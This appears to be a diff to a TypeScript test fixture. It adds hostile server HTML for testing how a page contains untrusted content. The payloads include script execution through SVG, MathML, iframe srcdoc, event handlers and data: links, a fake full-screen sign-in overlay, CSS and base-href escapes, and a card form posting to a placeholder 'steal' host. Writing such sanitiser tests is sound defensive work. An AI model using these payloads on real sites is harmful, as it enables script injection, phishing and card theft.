@@ -102,6 +102,35 @@ const productVariants: Readonly<Record<number, Json>> = {
 };
 
 /**
+ * Package 522's overview: server HTML that tries to leave its box and cover the module with a fake
+ * sign-in, to run code through SVG, MathML, a framed document or a handler, to load from outside
+ * https (plain http, data:, a base address, a CSS escape) and to take input.
+ */
+function boxEscapes(): string {
+  return (
+    '<body style="position:fixed; inset:0; z-index:2147483647; background-color:#ff0000">' +
+    '<p>Plan details stay in place.</p>' +
+    '<div style="position:fixed; inset:0; z-index:2147483647; background-color:#ffffff; color:#202126">' +
+    'Your session ended. <a href="https://sign-in.invalid/login">Sign in again</a></div>' +
+    '<div style="transform: translate(-40vw, -40vh); width: 300vw; height: 300vh">Moved away</div>' +
+    '<p style="margin-top:-2000px; color:#fc3a52">Pulled up</p>' +
+    '<p style="background-image: u\\72l(http://outside.invalid/escaped.png)">Escaped picture</p>' +
+    '<style>* { position: fixed !important; inset: 0 !important }</style>' +
+    '<base href="http://outside.invalid/">' +
+    '<svg><a href="javascript:window.__hostileRan=\'svg\'"><text y="20">svg link</text></a>' +
+    '<script>window.__hostileRan = "svg script"</script><animate onbegin="window.__hostileRan=\'animate\'"/></svg>' +
+    '<math><mtext><table><mglyph><style><img src=x onerror="window.__hostileRan=\'math\'"></style></mglyph></table></mtext></math>' +
+    '<iframe srcdoc="<script>parent.__hostileRan=\'srcdoc\'</script>"></iframe>' +
+    '<form action="http://outside.invalid/steal"><input name="card"><button>Pay</button></form>' +
+    '<details open ontoggle="window.__hostileRan=\'toggle\'"><summary>More</summary></details>' +
+    '<p><a href="data:text/html,<script>alert(1)</script>">A data link</a></p>' +
+    '<img src="http://outside.invalid/plain.png" alt="plain picture">' +
+    '<img src="data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22/%3E" alt="data picture">' +
+    '<p><a href="https://docs.example.com/pattern.pdf">Exam pattern PDF</a></p>'
+  );
+}
+
+/**
  * The content sections' shapes: 519 carries hostile server HTML (a script, an error handler, a
  * script link, a frame, a form, 12 px text, an https link to a PDF), two testimonials, seven
  * highlights, features and a participation certificate with a sample PDF; 520 five highlights, no
@@ -154,6 +183,7 @@ function contentVariants(): Record<number, Json> {
       certificateSampleLink: '/testpass/certificates/missing.pdf',
     },
     521: { hlsJson: highlights(4), certificateSampleLink: undefined, certificationType: undefined },
+    522: { overview: boxEscapes(), faqJson: [], additionalDesc: [], testimonialJson: [] },
   };
 }
 
